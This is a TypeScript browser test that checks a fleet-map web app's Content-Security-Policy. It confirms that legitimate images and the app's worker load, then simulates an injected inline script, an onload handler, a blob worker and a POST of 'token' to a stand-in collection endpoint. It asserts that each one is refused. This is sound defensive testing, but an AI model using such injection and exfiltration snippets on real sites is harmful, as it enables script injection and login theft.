import { describe, expect, it } from 'vitest';
import { ACCOUNT_1 } from '../standin/demo';
import { dismissAgreement, expectCleanConsole, signInToMap, withAppHarness, withTokens } from './app';

const harness = withAppHarness();

// What the page's policy refuses is reported on the console; those lines are the point here.
const isRefusal = (line: string) => line.includes('Content Security Policy');

describe('the page’s Content-Security-Policy', () => {
  it('lets the app sign in, draw the fleet and show pictures, and runs no injected script', async () => {
    const opened = await harness.openPage();
    const { page } = opened;
    const refused = await page.evaluateHandle(() => {
      const directives: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => directives.push(event.effectiveDirective));
      return directives;
    });
    await dismissAgreement(page);
    await expect.poll(() => page.locator('.login-captcha-picture img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    await signInToMap(page);
    const pictureWidth = await page.evaluate(async () => {
      const picture = new Image();
      picture.src = '/ov/file-service/file/get?fileType=PICTURE&path=upload/ship/ship0001_1.png';
      await picture.decode();
      return picture.naturalWidth;
    });
    expect(pictureWidth).toBeGreaterThan(0);
    // The fleet's list was read by the app's own worker script.
    expect(page.workers().map((worker) => new URL(worker.url()).pathname)).toEqual([expect.stringMatching(/^\/assets\/list_reading_worker-[\w-]+\.js$/)]);
    expect(await refused.jsonValue()).toEqual([]);

    // What a script that got into the page would try: run inline code, or send the stored login elsewhere.
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = "script";';
      document.body.append(script);
      document.body.insertAdjacentHTML('beforeend', '<img src="data:," onload="window.injected = \'handler\'">');
      try {
        new Worker(URL.createObjectURL(new Blob(['self.postMessage(1)'], { type: 'text/javascript' })));
      } catch {
        // Refused at once or on loading: either way the policy reports it.
      }
    });
    const sent = await page.evaluate(() =>
      fetch('http://127.0.0.2:9/collect', { method: 'POST', body: 'token' }).then(
        () => 'sent',
        () => 'refused',
      ),
    );
    await expect.poll(() => refused.jsonValue()).toEqual(['script-src-elem', 'script-src-attr', 'worker-src', 'connect-src']);
    expect(await page.evaluate(() => 'injected' in window)).toBe(false);
    expect(sent).toBe('refused');

    const problems = opened.problems.filter((line) => !isRefusal(line));
    await expectCleanConsole(page, { problems, consoleLines: opened.consoleLines }, await withTokens(harness, ACCOUNT_1.password));
    await opened.context.close();
  });
});
